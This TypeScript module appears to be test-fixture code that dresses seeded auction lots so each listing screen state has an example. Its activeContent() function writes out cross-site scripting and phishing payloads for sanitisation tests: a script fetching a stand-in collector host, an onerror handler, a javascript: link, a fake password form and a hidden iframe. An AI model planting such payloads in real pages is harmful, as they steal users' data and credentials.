import type { LotRecord, Representative } from './types';
import { embedPath, watchPath } from './videos';

/**
 * Lots dressed so that every pane and section of the lot screens and their sub-screens has a lot to show
 * it. They are lots of the seed given fixed values afterwards, drawing nothing from the seed's generator,
 * so every other lot stays as it was.
 */
export const screenLotRoles = [
  'notOpen',
  'manyPictures',
  'unsafeDescription',
  'unsafeDetails',
  'ownerTwoHomes',
  'manyRepresentatives',
  'noContacts',
  'noLinksField',
  'emptySpecifications',
  'divStipulations',
  'videoWithoutMarker',
  'videoMarkerTwice',
  'pausedLowercase',
] as const;
export type ScreenLotRole = (typeof screenLotRoles)[number];

export interface ScreenLotSources {
  /** The lots of the seeded auction with this slug, in seed order. */
  auctionLots(slug: string): LotRecord[];
  /** The lot whose bidding opens in two days. */
  pending: LotRecord;
  /** The realty lots that hold roles already. */
  realty: LotRecord;
  perAcre: LotRecord;
  /** The seller's usual disclaimer. */
  disclaimer: string;
}

/** Where the active content of a listing would send what it took, were it ever run. */
const foreignAddress = 'https://collector.example.net';

/** One of every kind of active content a listing's HTML could carry; none of it may ever run. */
function activeContent(where: string): string {
  return [
    `<script>alert('${where}: script ran');fetch('${foreignAddress}/take?from=${where}')</script>`,
    `<img src=x onerror="alert('${where}: picture handler ran')">`,
    `<p><a href="javascript:alert('${where}: link ran')">Seller's price list</a></p>`,
    `<form action="${foreignAddress}/signin" method="post"><input name="password" type="password"><button type="submit">Sign in again</button></form>`,
    '<style>body{display:none!important}</style>',
    `<iframe src="${foreignAddress}/frame"></iframe>`,
  ].join('');
}

const additionalRepresentatives: Representative[] = [
  {
    name: 'Marisol Vega',
    location: 'Prairie Bend, IA',
    email: 'marisol.vega@tarnvale.example',
    phone1: '',
    phone2: '515-555-0166',
    phone3: '',
  },
  {
    name: 'Owen Tate',
    location: 'Cedar Mills, IA',
    email: 'owen.tate@tarnvale.example',
    phone1: '',
    phone2: '',
    phone3: '',
  },
];

function lotAt(lots: LotRecord[], index: number, slug: string): LotRecord {
  const lot = lots.at(index);
  if (!lot) throw new Error(`The seed has no lot ${String(index)} in the auction "${slug}".`);
  return lot;
}

export function dressScreenLots(from: ScreenLotSources): Record<ScreenLotRole, string> {
  const lotOf = (slug: string, index: number) => lotAt(from.auctionLots(slug), index, slug);

  const manyPictures = lotOf('heavy-construction', 5);
  manyPictures.imageCount = 40;

  const unsafeDescription = lotOf('heavy-construction', 6);
  unsafeDescription.description = [
    `<h3>${unsafeDescription.title}</h3>`,
    '<p>One owner, stored indoors. Sold with <strong>all attachments</strong> and the service manual.</p>',
    '<ul><li>Serviced by the dealer this spring</li><li>Keys and manuals with the unit</li><li>Load-out by appointment</li></ul>',
    '<p>The maker\'s manuals: <a href="https://www.example.org/equipment/owners-manuals">www.example.org</a>.</p>',
    activeContent('description'),
  ].join('');

  const realtyLots = from.auctionLots('farmland');
  const unsafeDetails =
    realtyLots.find((l) => l !== from.realty && l !== from.perAcre) ?? lotAt(realtyLots, 0, 'farmland');
  unsafeDetails.details = `${unsafeDetails.details ?? ''}${activeContent('details')}`;
  // The realty screen shows its Terms only with a disclaimer.
  unsafeDetails.genericDisclaimer ??= from.disclaimer;

  const ownerTwoHomes = lotOf('heavy-construction', 7);
  ownerTwoHomes.contacts = [
    { ...ownerTwoHomes.consignment.contact, phone3: '641-555-0147', phone4: '641-555-0148' },
  ];

  const manyRepresentatives = lotOf('truck-trailer', 5);
  manyRepresentatives.representatives = [
    ...manyRepresentatives.representatives,
    ...additionalRepresentatives,
  ];

  const noContacts = lotOf('truck-trailer', 6);
  noContacts.representatives = [];
  noContacts.contacts = [];
  noContacts.videoPaths = [];
  noContacts.links = [];

  const noLinksField = lotOf('truck-trailer', 7);
  noLinksField.links = null;

  const emptySpecifications = lotOf('truck-trailer', 8);
  emptySpecifications.specifications = emptySpecifications.specifications.map((s) =>
    s.title === 'Serial Number' || s.title === 'Color' ? { ...s, value: '' } : s,
  );
  emptySpecifications.loadingCharge = '';
  emptySpecifications.genericDisclaimer = null;

  const divStipulations = lotOf('truck-trailer', 9);
  divStipulations.stipulations =
    '<div>Sold as is, where is.</div><div>Buyer pays <b>all</b> hauling and removal costs.</div><div>Title in hand, no liens.</div>';

  // Played as it stands: the player's own address, which the app only gives "?rel=0".
  const videoWithoutMarker = lotOf('heavy-construction', 9);
  videoWithoutMarker.videoPaths = [embedPath('tvnomark01')];

  // A watch address whose query names the next video's: only the first marker is this video's.
  const videoMarkerTwice = lotOf('heavy-construction', 10);
  videoMarkerTwice.videoPaths = [`${watchPath('tvtwice01')}&next=watch?v=tvtwice02`];

  const pausedLowercase = lotOf('county-surplus', 1);
  pausedLowercase.lowerCaseStatus = true;

  return {
    notOpen: from.pending.id,
    manyPictures: manyPictures.id,
    unsafeDescription: unsafeDescription.id,
    unsafeDetails: unsafeDetails.id,
    ownerTwoHomes: ownerTwoHomes.id,
    manyRepresentatives: manyRepresentatives.id,
    noContacts: noContacts.id,
    noLinksField: noLinksField.id,
    emptySpecifications: emptySpecifications.id,
    divStipulations: divStipulations.id,
    videoWithoutMarker: videoWithoutMarker.id,
    videoMarkerTwice: videoMarkerTwice.id,
    pausedLowercase: pausedLowercase.id,
  };
}
